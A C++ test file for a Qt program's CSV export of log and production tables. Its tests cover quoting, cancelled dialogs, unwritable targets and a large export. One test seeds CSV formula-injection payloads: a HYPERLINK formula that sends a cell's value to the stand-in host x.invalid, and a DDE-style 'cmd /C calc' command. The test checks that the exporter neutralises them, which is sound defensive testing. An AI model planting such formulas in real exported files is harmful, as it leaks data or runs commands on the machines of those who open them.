// CSV exports of the log and production tables: the bytes of the file, texts
// that hold the separator, the dialog's cancel, a target that cannot be
// written and a large table.

#include "app/SQLiteList.h"
#include "common/ProgramFolder.h"

#include "LogQuerySupport.h"
#include "LogTableSupport.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>

using LogQuery::Database;

namespace {

// The UTF-8 byte order mark. Spreadsheet programs use it to recognise the encoding, without which
// the Chinese headers could be misread.
const QByteArray kBom = "\xEF\xBB\xBF";

QByteArray fileBytes(const QString &path)
{
    // Opened without the text flag, so line ends arrive as the bytes in the file. A file that
    // cannot be opened gives an empty array, which fails the comparisons in the tests.
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// The file as Python's csv module reads it, one list of cells per line.
QJsonArray readByPython(const QString &path)
{
    QProcess python;
    // An independent reader shows that the quoting is understood outside the program. newline=''
    // keeps line breaks inside cells as they are, and utf-8-sig drops the byte order mark, so that
    // it does not stick to the first header.
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
                                 "    print(json.dumps(list(csv.reader(f))))\n"),
                  path});
    EXPECT_TRUE(python.waitForFinished(kHangBoundMs));
    EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    // Output that is not valid JSON gives an empty array, so the tests' checks on the number of
    // lines fail instead of reading wrong cells.
    return QJsonDocument::fromJson(python.readAllStandardOutput()).array();
}

QStringList cells(const QJsonValue &line)
{
    QStringList out;
    for (const QJsonValue &cell : line.toArray())
        out << cell.toString();
    return out;
}

} // namespace

TEST_F(Database, ExportOfAnEmptyLogTableIsTheHeaderLineAlone)
{
    VarnokTest::ScriptedDialogs dialogs;
    const QString path = VarnokTest::workDir() + QStringLiteral("/empty.csv");
    // The target already exists, so the exact comparison below also proves that the old content is
    // gone and not merely partly overwritten.
    VarnokTest::writeFile(QStringLiteral("empty.csv"), "older content that is replaced");
    dialogs.answerNextFile(path);
    list.exportData();
    EXPECT_EQ(fileBytes(path), kBom + QStringLiteral("No.,产生时间,信息级别,信息类别,信息内容,\r\n").toUtf8());

    ASSERT_EQ(dialogs.fileRequests().size(), 1);
    const KInteraction::FileRequest &asked = dialogs.fileRequests().at(0);
    EXPECT_EQ(asked.mode, KInteraction::SaveFile);
    EXPECT_EQ(asked.caption, QStringLiteral("保存表格"));
    // The directory is only where the dialog starts; the file goes to the path given as the
    // answer, which lies in another folder.
    EXPECT_EQ(asked.directory, programFolder() + QStringLiteral("/LogRecord"));
    EXPECT_EQ(asked.filter, QStringLiteral("CSV File(*.csv)"));
    ASSERT_EQ(dialogs.messages().size(), 1);
    const KInteraction::MessageRequest &saved = dialogs.messages().at(0);
    EXPECT_EQ(saved.text, QStringLiteral("保存成功！"));
    EXPECT_EQ(saved.icon, QMessageBox::Information);
    EXPECT_EQ(saved.timeoutMs, 1200);
    // The success box does not block and carries a timeout of 1200 ms, unlike the modal box of a
    // failed export.
    EXPECT_FALSE(saved.modal);
}

TEST_F(Database, ExportNumbersTheRowsAndKeepsSeparatorsInsideTheirCell)
{
    // Holds the characters that have a meaning in CSV: the separator, the quote and a line break.
    const QString awkward = QStringLiteral("a,b \"c\"\nsecond line");
    LogQuery::seed(QStringLiteral("VarnokLog"),
                   {{"2026-03-01 10:00:00", "警告", "default", "plain"},
                    {"2026-03-01 10:00:01", "致命错误", "card", awkward},
                    {"2026-03-01 10:00:02", "一般信息", "default", "=1+2"}});
    VarnokTest::ScriptedDialogs dialogs;
    const QString path = VarnokTest::workDir() + QStringLiteral("/log.csv");
    dialogs.answerNextFile(path);
    list.exportData();

    const QByteArray bytes = fileBytes(path);
    ASSERT_TRUE(bytes.startsWith(kBom));
    EXPECT_TRUE(bytes.contains("\r\n1,2026-03-01 10:00:00,警告,default,plain,\r\n"));
    // The cell is put in quotes and its own quotes are doubled. The break inside it stays a bare
    // "\n", while the record ends in "\r\n".
    EXPECT_TRUE(bytes.contains(QStringLiteral("\r\n2,2026-03-01 10:00:01,致命错误,card,\"a,b \"\"c\"\"\nsecond line\",\r\n").toUtf8()));
    EXPECT_TRUE(bytes.endsWith("\r\n3,2026-03-01 10:00:02,一般信息,default,'=1+2,\r\n"));

    const QJsonArray lines = readByPython(path);
    // The header and three records. The line break inside the second record must not make a fifth
    // line.
    ASSERT_EQ(lines.size(), 4);
    // Each line ends with a separator, so a reader finds one more, empty cell: five headers read
    // as six cells.
    EXPECT_EQ(cells(lines.at(0)), QStringList({"No.", "产生时间", "信息级别", "信息类别", "信息内容", ""}));
    EXPECT_EQ(cells(lines.at(2)), QStringList({"2", "2026-03-01 10:00:01", "致命错误", "card", awkward, ""}));
    EXPECT_EQ(cells(lines.at(3)).value(0), QStringLiteral("3"));
}

TEST_F(Database, ProductionExportWritesTheQueuedRowsAndTheTenHeaders)
{
    LogQuery::seed(QStringLiteral("CapLog"), {LogQuery::capRow("2026-03-01 10:00:00", "plate, left.dxf", "3", "1.5")});
    // The second row is filled in and then queued, not written to the table by the test. The
    // export has to bring it in by itself, since nothing is flushed here.
    list.updateCapLogRecord([](CapLogRecord &r) {
        r.startStamp = QDateTime::fromString(QStringLiteral("2026-03-01 11:00:00"), QStringLiteral("yyyy-MM-dd hh:mm:ss"));
        r.fileName = QStringLiteral("queued.dxf");
    });
    list.recordOneCapLog();
    VarnokTest::ScriptedDialogs dialogs;
    const QString path = VarnokTest::workDir() + QStringLiteral("/cap.csv");
    dialogs.answerNextFile(path);
    list.exportCapLogData();

    ASSERT_EQ(dialogs.fileRequests().size(), 1);
    EXPECT_EQ(dialogs.fileRequests().at(0).directory, programFolder() + QStringLiteral("/CapLog"));
    const QJsonArray lines = readByPython(path);
    // The header, the seeded row and the queued row, in that order.
    ASSERT_EQ(lines.size(), 3);
    EXPECT_EQ(cells(lines.at(0)), QStringList({"No.", "生产时间", "文件名称", "加工用时", "加工数量", "加工尺寸",
                                               "加工面积", "加工功率", "加工频率", "加工速度", "加工遍数", ""}));
    // The comma in the file name must not shift the cells behind it: the amount 3 and the area 1.5
    // still stand under their headers.
    EXPECT_EQ(cells(lines.at(1)), QStringList({"1", "2026-03-01 10:00:00", "plate, left.dxf", "00:01:05", "3",
                                               "10*20", "1.5", "80", "20", "500", "2", ""}));
    // Only the number, the time and the name are compared, as the test sets nothing else in the
    // queued record.
    EXPECT_EQ(cells(lines.at(2)).mid(0, 3), QStringList({"2", "2026-03-01 11:00:00", "queued.dxf"}));
}

// Texts a spreadsheet would run as formulas (a file name comes from the
// drawing's name) stand as text behind a leading "'"; others stay as they are.
TEST_F(Database, CellsThatWouldRunAsFormulasAreWrittenAsText)
{
    // The six texts start with "=", "@", "+", "-", a tab and a carriage return. The last two cover
    // a formula hidden behind leading white space.
    const QStringList formulas = {QStringLiteral("=HYPERLINK(\"http://x.invalid/?\"&A1;\"job\")"),
                                  QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
                                  QStringLiteral("+1+1"),
                                  QStringLiteral("-2+3"),
                                  QStringLiteral("\t=1+1"),
                                  QStringLiteral("\r=1+1")};
    QVector<QStringList> rows;
    for (const QString &name : formulas)
        rows << LogQuery::capRow(QStringLiteral("2026-03-01 10:00:00"), name, QStringLiteral("1"), QStringLiteral("1.5"));
    // The same characters inside a name are harmless: only the first one decides, so this name
    // must come out unchanged.
    rows << LogQuery::capRow(QStringLiteral("2026-03-01 10:00:00"), QStringLiteral("a=b+c@d-e.dxf"), QStringLiteral("1"),
                             QStringLiteral("1.5"));
    LogQuery::seed(QStringLiteral("CapLog"), rows);
    VarnokTest::ScriptedDialogs dialogs;
    const QString path = VarnokTest::workDir() + QStringLiteral("/formulas.csv");
    dialogs.answerNextFile(path);
    list.exportCapLogData();

    const QJsonArray lines = readByPython(path);
    // Six formulas, the ordinary name and the header make eight lines; i + 1 below steps over the
    // header.
    ASSERT_EQ(lines.size(), formulas.size() + 2);
    for (int i = 0; i < formulas.size(); ++i) {
        SCOPED_TRACE(formulas.at(i).toStdString());
        const QStringList row = cells(lines.at(i + 1));
        EXPECT_EQ(row.value(2), QLatin1Char('\'') + formulas.at(i));
        // The cells before and behind the name show that its quotes, separators or line ends did
        // not move the columns.
        EXPECT_EQ(row.value(1), QStringLiteral("2026-03-01 10:00:00"));
        EXPECT_EQ(row.value(6), QStringLiteral("1.5"));
    }
    EXPECT_EQ(cells(lines.last()).value(2), QStringLiteral("a=b+c@d-e.dxf"));
}

TEST_F(Database, CancelledDialogWritesNothingAndShowsNothing)
{
    VarnokTest::ScriptedDialogs dialogs;
    // An empty path is how the scripted dialog reports a cancel. It answers one request, so it is
    // set again before the second export.
    dialogs.answerNextFile(QString());
    list.exportData();
    dialogs.answerNextFile(QString());
    list.exportCapLogData();
    EXPECT_EQ(dialogs.fileRequests().size(), 2);
    EXPECT_TRUE(dialogs.messages().isEmpty());
    // Looks at the disk as well, since a file could be created without a message. The folder must
    // hold no CSV file when the test starts.
    EXPECT_TRUE(QDir(VarnokTest::workDir()).entryList({QStringLiteral("*.csv")}, QDir::Files).isEmpty());
}

TEST_F(Database, UnwritableTargetIsLoggedAndShownNotAnnouncedAsSaved)
{
    const QString folder = VarnokTest::workDir() + QStringLiteral("/target.csv");
    // The first target is a folder that bears the file's name, the second lies in a folder that
    // does not exist. Neither can be opened for writing, for different reasons.
    ASSERT_TRUE(QDir().mkpath(folder));
    const QString missing = VarnokTest::workDir() + QStringLiteral("/no/such/folder/log.csv");
    for (const QString &target : {folder, missing}) {
        SCOPED_TRACE(target.toStdString());
        // Made anew for each target, so the message count starts at zero and index 0 is this
        // target's box.
        VarnokTest::ScriptedDialogs dialogs;
        dialogs.answerNextFile(target);
        list.exportData();
        ASSERT_EQ(dialogs.messages().size(), 1);
        const KInteraction::MessageRequest &box = dialogs.messages().at(0);
        EXPECT_EQ(box.text, QStringLiteral("数据库文件导出失败！"));
        EXPECT_EQ(box.icon, QMessageBox::Warning);
        EXPECT_TRUE(box.title.isEmpty());
        EXPECT_TRUE(box.modal);
        ASSERT_EQ(box.textButtons.size(), 1);
        EXPECT_EQ(box.textButtons.at(0).text, QStringLiteral("确定"));
    }
    // The failed export must not have removed or replaced the folder that stood in its way.
    EXPECT_TRUE(QFileInfo(folder).isDir());
    // Log records are queued first, so they have to be flushed before the table can be read for
    // them.
    list.flushLogRecords();
    int logged = 0;
    // Each comparison adds 1 or 0. The failure is logged under the ordinary information level,
    // although its box carries a warning icon.
    for (const QStringList &row : LogTable::rows(QStringLiteral("VarnokLog")))
        logged += row.value(1) == QStringLiteral("一般信息") && row.value(3) == QStringLiteral("数据库文件导出失败！");
    // One record for each of the two targets.
    EXPECT_EQ(logged, 2);
}

TEST_F(Database, LargeTableIsExportedWhole)
{
    // The rows are inserted by a separate process in a single transaction, which is far quicker
    // than one commit per row. The relative name data.db means that the test's working directory
    // must be the one with the database. Without the commit the rows would be lost when the script
    // ends.
    ASSERT_EQ(QProcess::execute(QStringLiteral("python3"),
                                {QStringLiteral("-c"),
                                 QStringLiteral("import sqlite3, sys\n"
                                                "c = sqlite3.connect(sys.argv[1])\n"
                                                "c.executemany('insert into VarnokLog values (?, ?, ?, ?)',\n"
                                                "    (('2026-03-01 10:00:00', 'Warning', 'default', 'row %d' % i)\n"
                                                "     for i in range(100000)))\n"
                                                "c.commit()\n"),
                                 QStringLiteral("data.db")}),
              0);
    VarnokTest::ScriptedDialogs dialogs;
    const QString path = VarnokTest::workDir() + QStringLiteral("/large.csv");
    dialogs.answerNextFile(path);
    list.exportData();
    const QByteArray bytes = fileBytes(path);
    // 100000 records and the header. The count works because none of the inserted texts contains a
    // line end.
    EXPECT_EQ(bytes.count("\r\n"), 100001);
    // The export counts from 1 and the script from 0, so record 100000 holds "row 99999". Finding
    // it at the very end shows that the file was not cut short.
    EXPECT_TRUE(bytes.endsWith("\r\n100000,2026-03-01 10:00:00,Warning,default,row 99999,\r\n"));
    ASSERT_EQ(dialogs.messages().size(), 1);
    EXPECT_EQ(dialogs.messages().at(0).text, QStringLiteral("保存成功！"));
}
